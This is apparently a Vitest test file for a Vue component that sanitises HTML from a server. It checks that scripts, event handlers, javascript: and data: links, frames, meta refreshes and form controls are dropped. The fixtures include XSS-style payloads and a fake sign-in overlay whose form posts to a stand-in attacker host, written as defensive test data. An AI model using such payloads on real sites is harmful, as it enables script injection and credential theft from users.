// @vitest-environment jsdom
// The sanitiser needs a DOM that behaves like a browser's when nodes are removed mid-walk.
import { enableAutoUnmount, mount } from '@vue/test-utils'
import { afterEach, describe, expect, it } from 'vitest'
import RenderHtml from './RenderHtml.vue'
import { withVideoConfig } from './renderHtml'

const drawn = (content: string | null | undefined) =>
  mount(RenderHtml, { props: { content } }).get('.render-html__content').element as HTMLElement

enableAutoUnmount(afterEach)

describe('RenderHtml', () => {
  it('draws the server’s formatting', () => {
    const el = drawn(
      '<h3>标题</h3><p>第一段<strong>重点</strong></p><img src="https://a.example/p.png">',
    )
    expect(el.querySelector('h3')?.textContent).toBe('标题')
    expect(el.querySelector('strong')?.textContent).toBe('重点')
    expect(el.querySelector('img')?.getAttribute('src')).toBe('https://a.example/p.png')
  })

  it('keeps classes, inline looks, material ids and pictures given as data', () => {
    const picture = 'data:image/png;base64,iVBORw0KGgo='
    const el = drawn(
      `<div class="bg_wrapper"><span class="bg_span" style="color: red">09</span></div>` +
        `<a data-id="42" data-track="x">视频</a><img src="${picture}">`,
    )
    expect(el.querySelector('.bg_wrapper .bg_span')?.getAttribute('style')).toBe('color: red')
    expect(el.querySelector('a')?.getAttribute('data-id')).toBe('42')
    expect(el.querySelector('a')?.hasAttribute('data-track')).toBe(false)
    expect(el.querySelector('img')?.getAttribute('src')).toBe(picture)
  })

  it.each([
    ['a script', '<p>a</p><script>window.hacked = 1</script>', 'script'],
    ['an event handler', '<img src="x.png" onerror="window.hacked = 1">', '[onerror]'],
    ['a script address', '<a href="javascript:window.hacked = 1">x</a>', 'a[href]'],
    ['an inline frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['a frame set', '<frameset><frame src="https://evil.example"></frameset>', 'frame, frameset'],
    ['a plug-in', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    ['a style sheet', '<style>body { display: none }</style><p>a</p>', 'style'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
    ['a meta element', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a form', '<form action="https://evil.example/steal"><p>登录</p></form>', 'form'],
    [
      'form controls',
      '<input type="password"><textarea>x</textarea><button>登录</button><select><option>1</option></select>',
      'input, textarea, button, select',
    ],
    ['a dialog', '<dialog open>中奖了</dialog>', 'dialog'],
    ['a popover', '<div popover="manual" id="p">中奖了</div>', '[popover]'],
    [
      'a data address on a link',
      '<a href="data:text/html,<script>alert(1)</script>">x</a>',
      'a[href]',
    ],
    [
      'a data address on a video',
      '<video src="data:video/webm;base64,AAAA"></video>',
      'video[src]',
    ],
    ['a data picture given as a link', '<a href="data:image/svg+xml,<svg></svg>">x</a>', 'a[href]'],
  ])('drops %s', (_case, html, selector) => {
    expect(drawn(html).querySelector(selector)).toBeNull()
  })

  it.each([
    ['fixed', 'position: fixed; inset: 0; color: red', ''],
    ['sticky', 'position: sticky; top: 0; color: red', ''],
    ['fixed, written loud', 'POSITION: FIXED !important; color: red', ''],
    ['absolute', 'position: absolute; color: red', 'absolute'],
    ['relative', 'position: relative; color: red', 'relative'],
  ])('keeps an inline position only inside the box: %s', (_case, style, position) => {
    const el = drawn(`<div style="${style}; z-index: 99999">x</div>`).querySelector('div')!
    expect(el.style.position).toBe(position)
    expect(el.style.zIndex).toBe('')
    expect(el.style.color).toBe('red')
  })

  it('draws a fake sign-in over the app as harmless text', () => {
    const el = drawn(
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<form action="https://evil.example/steal"><p>请重新登录</p>' +
        '<input name="password" type="password"><button>登录</button></form></div>',
    )
    expect(el.querySelector('form, input, button')).toBeNull()
    expect(el.querySelector('div')?.getAttribute('style')).not.toMatch(/fixed|z-index/)
    expect(el.textContent).toContain('请重新登录')
  })

  it.each([undefined, null, ''])('draws nothing for %s', (content) => {
    expect(drawn(content).innerHTML).toBe('')
  })

  it.each([
    [{}, 'rgb(255, 255, 255)'],
    [{ backgroundColor: '#FEF0F0' }, 'rgb(254, 240, 240)'],
    [{ backgroundColor: '#F8F9FA' }, 'rgb(248, 249, 250)'],
  ])('colours the whole block: %o', (props, colour) => {
    const wrapper = mount(RenderHtml, { props: { content: '<p>x</p>', ...props } })
    expect((wrapper.element as HTMLElement).style.backgroundColor).toBe(colour)
  })

  it('marks question texts, whose pictures are 90 px high', () => {
    const wrapper = mount(RenderHtml, { props: { content: '<img src="a.png">', isQuestion: true } })
    expect(wrapper.classes()).toContain('render-html--question')
  })

  it('redraws only the instance whose content changed', async () => {
    const countdown = mount(RenderHtml, { props: { content: '<span class="bg_span">10</span>' } })
    const question = mount(RenderHtml, { props: { content: '<p>题目</p>' } })
    const paragraph = question.get('p').element
    await countdown.setProps({ content: '<span class="bg_span">09</span>' })
    expect(countdown.get('.bg_span').text()).toBe('09')
    expect(question.get('p').element).toBe(paragraph)
  })
})

describe('withVideoConfig', () => {
  it.each([
    [
      'lays the configuration over the record',
      { vid: 'a', ts: '1', videoConfig: '{"vid":"b"}' },
      { vid: 'b', ts: '1', videoConfig: { vid: 'b' } },
    ],
    ['keeps a record without configuration', { vid: 'a' }, { vid: 'a' }],
    ['drops a record whose configuration is not JSON', { vid: 'a', videoConfig: '{vid' }, null],
    ['drops an empty reply', null, null],
  ])('%s', (_case, reply, expected) => {
    expect(withVideoConfig(reply)).toEqual(expected)
  })
})
